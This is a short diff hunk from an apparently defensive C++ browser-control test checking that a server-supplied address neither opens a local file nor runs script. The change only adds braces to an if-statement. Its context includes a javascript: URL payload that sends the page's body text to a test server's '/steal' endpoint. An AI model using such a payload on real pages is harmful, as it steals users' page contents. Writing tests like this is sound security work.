@@ -233,8 +233,9 @@ TEST_F(PageLinkTrustChromiumTest, AServersAddressNeitherShowsALocalFileNorRunsAS
 
     view->asked.clear();
     view->Navigate(file, 1, 0);
-    if (!view->asked.empty()) // the control took the address: it shows the file before the next one
+    if (!view->asked.empty()) { // the control took the address: it shows the file before the next one
         ASSERT_TRUE(PumpUntil([&] { return view->control().GetLocationURL() == file; }));
+    }
     view->Navigate("javascript:(() => { const r = new XMLHttpRequest(); r.open('GET', '" + foreign.Url("/steal") +
                        "?' + encodeURIComponent(document.body.innerText), false); r.send(); })()//" +
                        "?version=2.11b150&nickname=Runner",
